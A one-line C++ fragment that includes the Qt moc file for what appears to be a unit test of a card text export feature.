#include "tst_cardtextexport.moc"
